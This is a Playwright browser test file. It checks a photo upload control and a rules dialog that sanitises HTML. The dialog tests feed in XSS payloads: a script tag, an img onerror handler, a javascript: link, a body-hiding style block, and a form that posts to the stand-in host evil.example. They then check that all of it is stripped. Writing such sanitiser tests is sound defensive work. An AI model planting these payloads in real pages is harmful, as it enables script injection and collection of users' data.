/*
 * Mounts two shared components through a test hook on window and checks them in the browser. Each
 * test calls openApp first, because mountComponent can be reached only once the hook exists, and
 * then works the component through the page as a user would. The upload test holds back the
 * server's answer to see the state in between, then compares what is shown, bound and served. The
 * dialog tests pass unwanted HTML as the terms and look at what is left of it in the DOM.
 */
import type { Page } from '@playwright/test'
import { test, expect, watchConsole } from './support/fixtures'
import { png } from './support/images'

/**
 * Describes the hook for the compiler only. The callbacks given to page.evaluate cast window to
 * it, since the global type does not know the property.
 */
type Hooks = {
  mountComponent(name: 'Upload' | 'TermsAndConditions', props?: Record<string, unknown>): Promise<void>
}

/**
 * The hook may appear after goto has resolved, so the page is polled for it. Calling
 * mountComponent without this wait could meet an undefined hook.
 */
async function openApp(page: Page): Promise<void> {
  await page.goto('/#/404')
  await page.waitForFunction(() => Boolean((window as unknown as { __kestrelleTest?: unknown }).__kestrelleTest))
}

test.describe('photo upload control', () => {
  test('an upload shows its progress on the tile, then the photo, and the double serves what was sent', async ({ page }) => {
    const errors = watchConsole(page)
    await openApp(page)

    // Hold the upload's answer until the progress state has been seen.
    let release!: () => void
    // A promise runs its executor at once, so release is already assigned when this line ends and
    // can be called later from the test body.
    const released = new Promise<void>((resolve) => (release = resolve))
    const posted: { size?: number; type?: string } = {}
    // Must be registered before a file is picked. The handler notes the request, waits for
    // release() and then lets it go on unchanged, so the answer is still the double's own.
    await page.route('**/api/v1/upload-photo', async (route) => {
      const body = route.request().postDataBuffer()
      posted.size = body?.length ?? 0
      posted.type = route.request().headers()['content-type'] ?? ''
      await released
      await route.continue()
    })

    // The bound list is kept on the page so the test can read what the control put into it.
    await page.evaluate(async () => {
      const w = window as unknown as { __kestrelleTest: Hooks; __photos: unknown[] }
      w.__photos = []
      // The value prop and window.__photos are the same array, so the later read sees only what
      // the control changes in place.
      await w.__kestrelleTest.mountComponent('Upload', { value: w.__photos, preview: true, accept: 'image/*' })
    })
    await expect(page.getByRole('button', { name: 'Upload' })).toBeVisible()

    // Starts listening before the upload begins but is not awaited yet. Awaiting here would hang,
    // since no file has been picked and the answer is held until release().
    const answer = page.waitForResponse('**/api/v1/upload-photo')
    await page.locator('[data-test="upload-input"]').setInputFiles({ name: 'porch.png', mimeType: 'image/png', buffer: png() })

    const tile = page.locator('[data-test="preview-tile"]')
    await expect(tile).toHaveCount(1)
    const progress = tile.getByRole('progressbar', { name: 'Uploading photo 1' })
    await expect(progress).toBeVisible()
    // A tile can be removed at any time, its upload still running included.
    await expect(tile.getByRole('button', { name: 'Remove photo 1' })).toBeVisible()
    // The tile can show before the request reaches the route handler, so the size is polled. The
    // handler sets the type right after the size with no await between, so the type can then be
    // read directly.
    await expect.poll(() => posted.size).toBeGreaterThan(0)
    expect(posted.type).toMatch(/^multipart\/form-data; boundary=/)

    release()
    const photo = (await (await answer).json()) as { id: number; url: string; thum_url: string }
    expect(photo.url).toMatch(/\/__files\/\d+$/)

    await expect(progress).toHaveCount(0)
    await expect(tile.getByText('Failed')).toHaveCount(0)
    await expect(tile.getByRole('button', { name: 'Remove photo 1' })).toBeVisible()
    const img = tile.getByRole('img', { name: 'Photo 1' })
    await expect(img).toBeVisible()
    // The tile keeps showing the picked file's local copy; the served address lands in the bound entry.
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth > 0)).toBe(true)
    // Comparing the whole list also rules out a second entry left over from the uploading state,
    // and both flags must have ended as false.
    expect(await page.evaluate(() => (window as unknown as { __photos: unknown[] }).__photos)).toEqual([
      { id: photo.id, url: photo.url, thum_url: photo.thum_url, uploading: false, failed: false },
    ])

    const served = await page.request.get(photo.url)
    expect(served.status()).toBe(200)
    // The compressor redrew the image, and the double keeps and serves exactly what was posted.
    expect((await served.body()).subarray(0, 4)).toEqual(Buffer.from([0x89, 0x50, 0x4e, 0x47]))
    // Fetching the tile's own src inside the page gives the byte count of the local copy. The same
    // length as the served body ties the stored file to the picture on screen.
    expect((await served.body()).length).toBe(
      await img.evaluate(async (el: HTMLImageElement) => (await (await fetch(el.src)).blob()).size),
    )
    expect(errors).toEqual([])
  })
})

test.describe('giveaway rules dialog', () => {
  test('the rules HTML shows its text with scripts and event handlers removed', async ({ page }) => {
    await openApp(page)
    await page.evaluate(async () => {
      const w = window as unknown as { __kestrelleTest: Hooks }
      await w.__kestrelleTest.mountComponent('TermsAndConditions', {
        terms: '<p>Rules</p><script>window.__pwned=1</script><img src="x" onerror="window.__pwned=2">',
      })
    })

    await page.getByRole('button', { name: 'Read Official Rules' }).click()
    const dialog = page.getByRole('dialog')
    await expect(dialog.getByText('Official Rules')).toBeVisible()
    // Without exact, "Rules" would also match the "Official Rules" title, and a locator that finds
    // two elements fails the check.
    await expect(dialog.getByText('Rules', { exact: true })).toBeVisible()
    await expect(dialog.locator('script')).toHaveCount(0)
    await expect(dialog.locator('[onerror]')).toHaveCount(0)

    // The harmless image stays; once its broken source has failed, a kept handler would have run.
    const img = dialog.locator('.terms-rules img')
    await expect(img).toHaveCount(1)
    // complete turns true for a broken image as well, so this waits for the load of "x" to end
    // either way.
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete)).toBe(true)
    // The script would have set 1 and the handler 2, so undefined shows that neither ran.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()

    await dialog.getByRole('button', { name: 'I accept' }).click()
    await expect(dialog).toHaveCount(0)
  })

  test('the rules HTML can neither restyle the app nor post a form, and its links open web addresses in a new window', async ({ page }) => {
    await openApp(page)
    await page.evaluate(async () => {
      const w = window as unknown as { __kestrelleTest: Hooks }
      await w.__kestrelleTest.mountComponent('TermsAndConditions', {
        terms: [
          '<style>body{display:none}</style>',
          '<p style="position:fixed;inset:0;background:red">Rules</p>',
          '<form action="https://evil.example/collect" method="post"><label>Phone <input name="phone"></label><select name="s"><option>a</option></select><textarea name="t"></textarea><button formaction="https://evil.example/b">Enter</button></form>',
          '<a href="https://example.com/rules" target="_self">Full rules</a>',
          '<a href="javascript:window.__pwned=3">Script link</a>',
          '<a href="data:text/html,hi">Data link</a>',
          '<a href="/#/login">In-app link</a>',
        ].join(''),
      })
    })

    await page.getByRole('button', { name: 'Read Official Rules' }).click()
    const dialog = page.getByRole('dialog')
    const rules = dialog.locator('.terms-rules')
    await expect(rules.getByText('Rules', { exact: true })).toBeVisible()
    // The visible "Rules" text above comes from the paragraph that had the inline style, so the
    // text is kept while its styling and the form controls are dropped.
    await expect(rules.locator('style, form, input, select, option, textarea, button, label, [style]')).toHaveCount(0)
    // The style block would have hidden the whole body, so the computed value shows that it never
    // took effect on the app.
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')

    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('href', 'https://example.com/rules')
    // The HTML asked for "_self" and gave no rel, so both values checked here are set while the
    // rules are prepared.
    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('target', '_blank')
    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('rel', 'noopener noreferrer')
    // These links keep their text and lose only their href. The in-app one is treated like the
    // script and data ones: an address relative to the app is not accepted.
    for (const text of ['Script link', 'Data link', 'In-app link']) {
      await expect(rules.getByText(text)).toBeVisible()
      await expect(rules.getByText(text)).not.toHaveAttribute('href')
    }

    await dialog.getByRole('button', { name: 'Close' }).click()
    await expect(dialog).toHaveCount(0)
    // Closing without accepting must leave the rules there to be opened again.
    await expect(page.getByRole('button', { name: 'Read Official Rules' })).toBeVisible()
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
  })
})
